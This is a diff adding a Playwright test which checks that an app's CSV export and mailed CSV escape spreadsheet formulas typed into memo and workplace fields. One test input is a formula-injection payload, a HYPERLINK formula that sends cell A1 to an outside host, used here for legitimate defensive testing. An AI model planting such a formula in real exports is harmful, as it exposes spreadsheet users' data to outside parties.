@@ -134,3 +134,31 @@ test('the share screen on a phone', async ({ page }) => {
   await page.screenshot({ path: test.info().outputPath('share.png') });
   await expect(share.root().locator('ion-radio')).toHaveText(['先週分', '今週分', '先月分', '今月分', '去年分', '今年分', '全て']);
 });
+
+test('a memo or workplace name a spreadsheet would run is written as text in the file and the mail; a negative adjustment stays a number', async ({ page }) => {
+  const formula = '=HYPERLINK("http://example.com/?"&A1,"click")';
+  const share = await openShare(page, true, {
+    shifts: [shift('shop', '駅前店', 1, { memo: formula, adjustments: -500 }), shift('town', '+本町店', 2, { memo: '=1+2' }), shift('shop', '駅前店', 3, { memo: '@SUM(A1)' })],
+    payments: [{ ...PAYMENT, payment_memo: '=1+2', payment_amount: '-2000' }],
+  });
+  const download = page.waitForEvent('download');
+  await share.saveFile();
+  const file = await download;
+  await share.expectAlert('CSVファイル「shifts-2026-12.csv」を保存しました。');
+  const rows = parse((await fs.readFile(await file.path())).toString('utf8'), { bom: true }) as string[][];
+  const adjustments = rows[0].indexOf('調整額');
+  const monthly = rows[0].indexOf('月調整額');
+  const expected = [
+    ['1', '駅前店', `'${formula}`, '-500', ''],
+    ['2', "'+本町店", "'=1+2", '', ''],
+    ['3', '駅前店', "'@SUM(A1)", '', ''],
+    ['10', '', '賞与/=1+2', '', '-2000'],
+  ];
+  expect(rows.slice(1).map((r) => [r[2], r[29], r[30], r[adjustments], r[monthly]])).toEqual(expected);
+
+  await share.fill('boss@example.jp', '12月の勤務');
+  await share.send();
+  await expect.poll(async () => (await share.handed()).shared.length).toBe(1);
+  const mailRows = parse((await share.handed()).shared[0].text!, { skip_empty_lines: true }) as string[][];
+  expect(mailRows.slice(1).map((r) => [r[2], r[29], r[30], r[adjustments], r[monthly]])).toEqual(expected);
+});
